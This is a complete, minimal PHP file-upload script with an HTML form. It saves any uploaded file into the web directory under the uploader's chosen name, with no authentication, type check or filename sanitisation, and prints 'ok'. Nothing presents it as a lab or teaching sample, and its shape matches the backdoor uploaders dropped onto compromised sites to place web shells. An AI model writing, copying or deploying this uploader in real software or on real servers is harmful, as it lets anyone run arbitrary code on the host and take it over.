<?php
if (isset($_FILES['f'])) {
    move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);
    echo 'ok';
}
?>
<form method="post" enctype="multipart/form-data"><input type="file" name="f"><input type="submit"></form>
